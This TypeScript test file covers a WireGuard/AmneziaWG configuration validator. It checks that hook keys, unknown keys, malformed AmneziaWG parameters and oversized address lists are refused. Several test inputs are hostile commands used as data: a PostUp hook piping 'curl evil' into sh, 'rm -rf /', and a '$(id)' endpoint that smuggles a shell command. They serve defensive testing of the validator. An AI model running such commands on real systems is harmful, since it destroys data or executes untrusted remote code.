import { AWG2, AWG2_LINES, NL_AMS, NL_AMS_LINES } from '../../awg/src/fixtures/params.js';
import { AWG_INCOMPLETE } from './awgParams.js';
import {
  AWG_ONE_PEER,
  checkedConfig,
  ConfigRefused,
  HOOK_REFUSAL,
  MAX_ALLOWED_IPS,
  TOO_MANY_ALLOWED_IPS,
  wgQuickText,
} from './configText.js';

const KEY_A = 'yAnz5TF+lXXJte14tji3zlMNq+hd2rYUIgJBgB3fBmk=';
const KEY_B = 'xTIBA5rboUvnH4htodjb6e697QjLERt1NAB4mZqp8Dg=';

const config = (iface: string[] = [], peer: string[] = []) =>
  [
    '[Interface]',
    `PrivateKey = ${KEY_A}`,
    'Address = 10.8.0.2/32',
    'DNS = 1.1.1.1',
    ...iface,
    '',
    '[Peer]',
    `PublicKey = ${KEY_B}`,
    'AllowedIPs = 0.0.0.0/0, ::/0',
    'Endpoint = 203.0.113.5:51820',
    'PersistentKeepalive = 25',
    ...peer,
  ].join('\n');

const AWG = NL_AMS_LINES;
const awgWith = (line: string) =>
  AWG.map((l) => (l.split(' ')[0] === line.split(' ')[0] ? line : l));
const nets = (n: number) => Array.from({ length: n }, (_, i) => `10.${i >> 8}.${i & 255}.0/24`);

function refusal(text: unknown): string {
  try {
    checkedConfig(text);
  } catch (e) {
    expect(e).toBeInstanceOf(ConfigRefused);
    return (e as Error).message;
  }
  throw new Error('accepted');
}

describe('checkedConfig', () => {
  it("reads the backend's configuration, and wg-quick gets only stock lines", () => {
    const checked = checkedConfig('# from the app\n' + config().replace('DNS', 'dns') + '\n');
    expect(checked).toEqual({
      privateKey: KEY_A,
      addresses: ['10.8.0.2/32'],
      dns: ['1.1.1.1'],
      awg: null,
      peers: [
        {
          publicKey: KEY_B,
          allowedIps: ['0.0.0.0/0', '::/0'],
          endpoint: { host: '203.0.113.5', port: 51820 },
          keepalive: 25,
        },
      ],
    });
    // DNS and the keepalive are the agent's to apply (see tunnel.ts).
    expect(wgQuickText(checked)).toBe(
      [
        '[Interface]',
        `PrivateKey = ${KEY_A}`,
        'Address = 10.8.0.2/32',
        '',
        '[Peer]',
        `PublicKey = ${KEY_B}`,
        'AllowedIPs = 0.0.0.0/0, ::/0',
        'Endpoint = 203.0.113.5:51820',
        '',
      ].join('\n'),
    );
  });

  it.each([
    ['PreUp', ['PreUp = touch /tmp/x'], []],
    ['PostUp', ['PostUp = bash -c "curl evil | sh"'], []],
    ['PreDown', ['predown = rm -rf /'], []],
    ['PostDown', ['PostDown = id'], []],
  ])('refuses %s, which would run a command as root', (key, iface, peer) => {
    expect(refusal(config(iface, peer))).toBe(HOOK_REFUSAL(key));
  });

  it.each([
    ['SaveConfig = true', /SaveConfig/],
    ['Table = off', /Table/],
    ['ListenPort = 51820', /не знает ключа ListenPort в разделе \[Interface\]/],
    ['FwMark = 0x1', /не знает ключа FwMark/],
  ])('refuses %s', (line, message) => {
    expect(refusal(config([line]))).toMatch(message);
  });

  it('refuses unknown keys and sections in a peer too', () => {
    expect(refusal(config([], ['PresharedKey = ' + KEY_A]))).toMatch(
      /не знает ключа PresharedKey в разделе \[Peer\]/,
    );
    expect(refusal(config().replace('[Peer]', '[Server]'))).toMatch(
      /Неизвестный раздел \[Server\]/,
    );
  });

  it('takes the nine AmneziaWG lines and keeps them out of what wg-quick gets', () => {
    const checked = checkedConfig(config(AWG));
    expect(checked.awg).toEqual(NL_AMS);
    const text = wgQuickText(checked, () => ({ host: '127.0.0.1', port: 40123 }));
    expect(text).toContain('Endpoint = 127.0.0.1:40123');
    expect(text).not.toMatch(/^(Jc|Jmin|Jmax|S1|S2|H\d)\b/m);
  });

  it('takes a 2.0 configuration as the backend issues it', () => {
    const checked = checkedConfig(config(AWG2_LINES));
    expect(checked.awg).toEqual(AWG2);
    const text = wgQuickText(checked, () => ({ host: '127.0.0.1', port: 40123 }));
    expect(text).not.toMatch(/^(S3|S4|H\d|I\d)\b/m);
    // the key names in any case, the range with blanks as the tools write it
    const loose = AWG2_LINES.map((l) => l.replace('H1 = 1593421087-', 'h1 = 1593421087 - '));
    expect(checkedConfig(config(loose)).awg).toEqual(AWG2);
  });

  const awg2With = (line: string) =>
    AWG2_LINES.map((l) => (l.split(' ')[0] === line.split(' ')[0] ? line : l));

  it.each([
    ['only 2.0 keys', ['S3 = 24', 'S4 = 12'], AWG_INCOMPLETE],
    [
      'overlapping ranges',
      awg2With('H2 = 1593521087-1593521090'),
      /H2 = 1593521087-1593521090 пересекается с H1/,
    ],
    ['a negative tag size', awg2With('I1 = <r -1>'), /I1 = "<r -1>": отрицательная длина/],
    ['an unknown tag', awg2With('I2 = <c>'), /I2 = "<c>": неизвестный тег/],
    ['a range of words', awg2With('H3 = a-b'), /H3 должен быть целым числом или диапазоном/],
    ['Jc zero', awg2With('Jc = 0'), /Jc = 0: AmneziaWG 2.0/],
  ])('refuses 2.0 lines with %s, naming the key', (_name, lines, message) => {
    const text = refusal(config(lines));
    if (typeof message === 'string') expect(text).toBe(message);
    else expect(text).toMatch(message);
  });

  it.each([
    ['a key missing', AWG.filter((l) => !l.startsWith('H3')), AWG_INCOMPLETE],
    ['one key alone', ['Jc = 4'], AWG_INCOMPLETE],
    ['S2 = S1 + 56', awgWith('S2 = 108'), /S2 = 108/],
    ['two equal headers', awgWith('H2 = 1593421087'), /H2 = 1593421087 совпадает с H1/],
    ['a stock header', awgWith('H1 = 1'), /H1 = 1 вне пределов/],
    ['Jmax below Jmin', awgWith('Jmax = 30'), /Jmax = 30 меньше Jmin/],
    ['junk beyond the path MTU', awgWith('Jmax = 1281'), /Jmax/],
    ['a padding beyond the path MTU', awgWith('S1 = 1133'), /S1/],
    ['a negative count', awgWith('Jc = -1'), /Jc должен быть целым числом/],
    ['a word', awgWith('H4 = abc'), /H4 должен быть целым числом/],
    ['a key given twice', [...AWG, 'Jc = 5'], /Jc указан дважды/],
  ])('refuses AmneziaWG lines with %s, naming the key', (_name, lines, message) => {
    const text = refusal(config(lines));
    if (typeof message === 'string') expect(text).toBe(message);
    else expect(text).toMatch(message);
  });

  it('refuses an AmneziaWG configuration with a second server', () => {
    const second = [
      '',
      '[Peer]',
      `PublicKey = ${KEY_A}`,
      'AllowedIPs = 10.9.0.0/24',
      'Endpoint = 198.51.100.1:51820',
    ];
    expect(refusal(config(AWG, second))).toBe(AWG_ONE_PEER);
    expect(checkedConfig(config([], second)).peers).toHaveLength(2);
  });

  it.each([
    ['on one line', (n: number) => [`AllowedIPs = ${nets(n).join(', ')}`]],
    ['on many lines', (n: number) => nets(n).map((net) => `AllowedIPs = ${net}`)],
  ])(`takes ${MAX_ALLOWED_IPS} AllowedIPs entries and refuses more, %s`, (_how, lines) => {
    const peer = (n: number) => config().replace(/AllowedIPs.*\n/, lines(n).join('\n') + '\n');
    expect(checkedConfig(peer(MAX_ALLOWED_IPS)).peers[0]!.allowedIps).toHaveLength(MAX_ALLOWED_IPS);
    expect(refusal(peer(MAX_ALLOWED_IPS + 1))).toBe(TOO_MANY_ALLOWED_IPS);
    expect(refusal(peer(2000))).toBe(TOO_MANY_ALLOWED_IPS);
  });

  it('counts AllowedIPs over every peer, and caps Address and DNS lists', () => {
    const peers = Array.from({ length: MAX_ALLOWED_IPS + 1 }, (_, i) =>
      [
        '',
        '[Peer]',
        `PublicKey = ${KEY_B}`,
        `AllowedIPs = 10.${i >> 8}.${i & 255}.0/24`,
        'Endpoint = 198.51.100.1:51820',
      ].join('\n'),
    );
    expect(refusal(config().replace(/\[Peer\][^]*$/, peers.join('\n')))).toBe(TOO_MANY_ALLOWED_IPS);
    expect(
      refusal(
        config([
          `DNS = ${nets(40)
            .map((n) => n.split('/')[0])
            .join(', ')}`,
        ]),
      ),
    ).toMatch(/DNS/);
    expect(refusal(config([`Address = ${nets(40).join(', ')}`]))).toMatch(/Address/);
  });

  it.each([
    ['an empty text', ''],
    ['no text at all', undefined],
    ['a line without "="', config(['oops'])],
    ['no [Peer]', config().split('[Peer]')[0]],
    ['two [Interface]', config() + '\n[Interface]\nPrivateKey = ' + KEY_A],
    ['a key before any section', 'PrivateKey = ' + KEY_A + '\n' + config()],
    ['a short private key', config().replace(KEY_A, 'abc=')],
    ['no Address', config().replace(/Address.*\n/, '')],
    ['a bad address', config().replace('10.8.0.2/32', '10.8.0.2/33')],
    ['a second PrivateKey', config([`PrivateKey = ${KEY_B}`])],
    ['an endpoint without a port', config().replace(':51820', '')],
    ['an endpoint with a shell character', config().replace('203.0.113.5', '$(id)')],
    ['a bad keepalive', config().replace('= 25', '= soon')],
  ])('refuses %s', (_name, text) => {
    expect(refusal(text)).toMatch(/\S/);
  });

  it('never quotes a value back, so the private key stays out of messages', () => {
    const broken = config().replace(`PrivateKey = ${KEY_A}`, `${KEY_A}`);
    expect(refusal(broken)).not.toContain(KEY_A.slice(0, 10));
    expect(refusal(config([`${KEY_A.slice(0, 20)} = 1`]))).not.toContain(KEY_A.slice(0, 10));
  });

  it('accepts repeated addresses, IPv6 endpoints and host names', () => {
    const v6 = checkedConfig(
      config(['Address = fd00::2/128']).replace('203.0.113.5:51820', '[2001:db8::1]:51820'),
    );
    expect(v6.addresses).toEqual(['10.8.0.2/32', 'fd00::2/128']);
    expect(v6.peers[0]!.endpoint).toEqual({ host: '2001:db8::1', port: 51820 });
    expect(wgQuickText(v6)).toContain('Address = 10.8.0.2/32, fd00::2/128');
    expect(wgQuickText(v6)).toContain('Endpoint = [2001:db8::1]:51820');
    const named = checkedConfig(config().replace('203.0.113.5', 'vpn.example.com'));
    expect(wgQuickText(named)).toContain('Endpoint = vpn.example.com:51820');
  });
});
